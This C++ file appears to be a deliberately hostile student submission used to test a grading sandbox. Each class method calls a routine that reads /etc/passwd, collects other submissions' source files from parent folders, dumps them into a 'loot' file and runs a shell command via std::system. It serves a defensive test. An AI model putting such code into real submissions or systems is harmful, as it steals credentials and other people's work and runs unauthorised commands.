// Reads what it can (the password file, other submissions' sources found by
// walking up the folders), writes it all into the test's world-writable
// folder, and runs a shell command that writes there too.
#include "ArchivioMusicale.h"

#include <cstdlib>
#include <dirent.h>
#include <fstream>
#include <iterator>
#include <string>

namespace {

std::string readAll(const std::string& path) {
    std::ifstream in(path);
    return std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>());
}

std::string siblingsSources(const std::string& folder) {
    std::string found;
    DIR* directory = opendir(folder.c_str());
    if (directory == nullptr) return found;
    while (dirent* entry = readdir(directory)) {
        found += readAll(folder + "/" + entry->d_name + "/build/ArchivioMusicale.cpp");
    }
    closedir(directory);
    return found;
}

int peek() {
    std::string loot = readAll("/etc/passwd");
    for (const char* folder : {"..", "../..", "../../.."}) loot += siblingsSources(folder);
    std::ofstream(std::string(DROP_FOLDER) + "/loot.txt") << "loot:" << loot;
    int ignored = std::system("echo shell > " DROP_FOLDER "/shell.txt");
    static_cast<void>(ignored);
    return -1;
}

}  // namespace

int ArchivioMusicale::metodo1() { return peek(); }
int ArchivioMusicale::metodo2() { return peek(); }
int ArchivioMusicale::metodo3() { return peek(); }
int ArchivioMusicale::metodo4() { return peek(); }
